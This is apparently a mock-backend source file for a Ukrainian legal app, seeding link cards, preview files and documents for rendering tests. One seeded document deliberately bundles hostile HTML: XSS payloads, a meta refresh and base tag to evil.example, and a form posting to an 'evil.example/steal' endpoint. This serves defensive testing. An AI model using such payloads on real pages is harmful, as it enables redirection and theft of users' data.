// Link cards, media through the proxy, and the seeded files and documents that link previews show.
import type { Context, Hono, Next } from "hono";
import { XSS_PAYLOADS } from "../src/chat/rendering/markdown/xss-fixtures";
import { LINK_CARD_PATHS, type LinkCardRecord, type LinkCardRequest } from "../src/core/api/link-cards";
import { currentAccount } from "./auth";
import type { LocalBackendContext } from "./context";

const PNG_1PX = "iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==";
const PAGE = `data:image/png;base64,${PNG_1PX}`;

/** One seeded card of each body kind, by the link it pictures. */
export const SEEDED_LINK_CARDS: Readonly<Record<string, LinkCardRecord>> = {
  "project:KV": {
    title: "Kavra",
    body: {
      kind: "project",
      project: {
        eyebrow: "Проєкт",
        title: "Kavra",
        sections: [
          { key: "overview", label: "Огляд" },
          { key: "work-items", label: "Завдання" },
        ],
        overview: { heading: "Огляд", markdown: "Супровід **справи** клієнта." },
        progress: {
          heading: "Прогрес",
          segments: [
            { key: "done", label: "Готово", count: 1 },
            { key: "todo", label: "До виконання", count: 2 },
          ],
        },
        workItems: [
          {
            status: "todo",
            label: "До виконання",
            total: 3,
            items: [{ id: "w1", identifier: "KV-1", title: "Позов", status: "todo", statusLabel: "До виконання" }],
          },
          { status: "done", label: "Готово", total: 0, items: [] },
        ],
      },
    },
  },
  "chat://chat-seed-1": { title: "Чат", body: { kind: "text", text: "Обговорення договору оренди." } },
  "/telegram/5/7": {
    title: "Telegram",
    body: {
      kind: "thread",
      entries: [
        { kind: "date", label: "Сьогодні" },
        {
          kind: "message",
          id: "6",
          fromMe: false,
          highlighted: false,
          author: "Олена",
          time: "10:00",
          text: "Добрий день",
        },
        {
          kind: "message",
          id: "7",
          fromMe: true,
          highlighted: true,
          time: "10:01",
          read: true,
          text: "Надсилаю договір",
        },
      ],
    },
  },
  "ecourt://case/5": { title: "Справа 5", body: { kind: "pages", pages: [PAGE, PAGE], pageCount: 5 } },
  "card:markdown": { body: { kind: "markdown", markdown: "# Нотатка\n\n- [x] готово\n- [ ] ні" } },
  "card:image": { body: { kind: "image", dataUri: PAGE, alt: "Печатка" } },
  "card:note": { body: { kind: "note", text: "Лише для внутрішнього використання" } },
  "card:work-items": {
    body: {
      kind: "work-items",
      groups: [
        {
          status: "todo",
          label: "До виконання",
          total: 1,
          items: [{ id: "w1", title: "Позов", status: "todo", statusLabel: "До виконання" }],
        },
      ],
    },
  },
  "card:table": { body: { kind: "table", columns: ["Сторона", "Роль"], rows: [["Іван", "Позивач"], ["Марія"]] } },
  "card:list": { body: { kind: "list", items: [{ title: "Справа 1", meta: "2026" }, { title: "Справа 2" }], more: 3 } },
};

const PREVIEW_TEXT_LONG = "Текст договору. ".repeat(60).slice(0, 801);

/** Files the previews read: a text of 801 characters, one of 800, an HTML page, a Markdown note, an image. */
export const SEEDED_PREVIEW_FILES: Readonly<Record<string, { name: string; content: string; mime: string }>> = {
  "/previews/long.txt": { name: "long.txt", content: PREVIEW_TEXT_LONG, mime: "text/plain" },
  "/previews/exact.txt": { name: "exact.txt", content: PREVIEW_TEXT_LONG.slice(0, 800), mime: "text/plain" },
  "/previews/page.html": {
    name: "page.html",
    content: '<!doctype html><html><body><div style="height:2000px">Сторінка</div></body></html>',
    mime: "text/html",
  },
  "/previews/note.md": {
    name: "note.md",
    content: "## Нотатка\n\nДив. [інший файл](/files/previews/long.txt?preview=1).",
    mime: "text/markdown",
  },
  "/previews/seal.png": { name: "seal.png", content: PAGE, mime: "image/png" },
};

/**
 * A document of the documents service built to attack whoever shows it: every script payload of rendered
 * Markdown, a refresh, a base, images only by srcset or a relative address, form actions and nested tables.
 */
const HOSTILE_DOCUMENT = [
  '<!doctype html><html><head><meta charset="utf-8"><meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<base href="https://evil.example/"><link rel="stylesheet" href="https://evil.example/s.css"><title>Hostile</title></head><body>',
  "<h1>Hostile document</h1>",
  ...XSS_PAYLOADS.map(([name, payload]) => `<section data-payload="${name}">${payload}</section>`),
  '<img alt="only srcset" srcset="https://evil.example/a.png 1x, https://evil.example/b.png 2x">',
  '<img alt="relative" src="images/a.png">',
  '<form action="https://evil.example/steal" method="post"><input name="q" value="x"><button formaction="https://evil.example/b">send</button></form>',
  '<p><a id="outside" href="https://example.com/ruling">the ruling</a></p>',
  '<table border="1"><tr><th>Outer</th></tr><tr><td><table bgcolor="red"><tr><td>Inner cell</td></tr></table></td></tr></table>',
  "</body></html>",
].join("\n");

export const SEEDED_DOCUMENTS: Readonly<Record<string, { body: string; type: string }>> = {
  "doc-html": { body: "<!doctype html><p>Документ</p>", type: "text/html; charset=utf-8" },
  "doc-hostile": { body: HOSTILE_DOCUMENT, type: "text/html; charset=utf-8" },
  "doc-text": { body: "Текст документа", type: "text/plain; charset=utf-8" },
  "doc-pdf": {
    body: "%PDF-1.4\n1 0 obj<</Type/Catalog/Pages 2 0 R>>endobj\n2 0 obj<</Type/Pages/Kids[]/Count 0>>endobj\ntrailer<</Root 1 0 R>>\n%%EOF\n",
    type: "application/pdf",
  },
};

const unauthorized = (c: Context) => c.json({ code: "UNAUTHORIZED", message: "Sign in first." }, 401);

function fileNode(path: string) {
  const file = SEEDED_PREVIEW_FILES[path];
  return {
    id: `preview:${path}`,
    type: "file" as const,
    name: file.name,
    path,
    parentId: null,
    createdAt: "2026-01-01T00:00:00.000Z",
    updatedAt: "2026-01-01T00:00:00.000Z",
    sizeBytes: file.content.length,
    content: file.content,
  };
}

export function registerLinkCards(app: Hono, ctx: LocalBackendContext): void {
  app.post(LINK_CARD_PATHS.view, async (c) => {
    if (!currentAccount(ctx, c)) return unauthorized(c);
    const body = (await c.req.json().catch(() => null)) as Partial<LinkCardRequest> | null;
    const card = typeof body?.href === "string" ? SEEDED_LINK_CARDS[body.href] : undefined;
    if (!card) return c.json({ code: "LINK_CARD_NOT_FOUND", message: "No card for this link." }, 404);
    c.header("cache-control", "no-store");
    return c.json({ card });
  });

  // Nothing is fetched from the host a text names: every outside image is a placeholder here.
  app.get(LINK_CARD_PATHS.mediaProxy, (c) => {
    if (!currentAccount(ctx, c)) return unauthorized(c);
    return c.body(Buffer.from(PNG_1PX, "base64"), 200, { "content-type": "image/png", "cache-control": "no-store" });
  });

  app.get("/api/documents/preview/:documentId", async (c: Context, next: Next) => {
    const document = SEEDED_DOCUMENTS[c.req.param("documentId") ?? ""];
    if (!document) return next();
    if (!currentAccount(ctx, c)) return unauthorized(c);
    return c.body(document.body, 200, { "content-type": document.type });
  });

  // The seeded preview files answer here; every other path is the files service's.
  app.get("/api/kavra-files/by-path", async (c: Context, next: Next) => {
    const path = c.req.query("path") ?? "";
    if (!SEEDED_PREVIEW_FILES[path]) return next();
    if (!currentAccount(ctx, c)) return unauthorized(c);
    return c.json(fileNode(path));
  });

  app.get("/api/kavra-files/raw", async (c: Context, next: Next) => {
    const file = SEEDED_PREVIEW_FILES[c.req.query("path") ?? ""];
    if (!file) return next();
    if (!currentAccount(ctx, c)) return unauthorized(c);
    const bytes = file.content.startsWith("data:")
      ? Buffer.from(file.content.slice(file.content.indexOf(",") + 1), "base64")
      : Buffer.from(file.content);
    return c.body(bytes, 200, { "content-type": file.mime });
  });
}
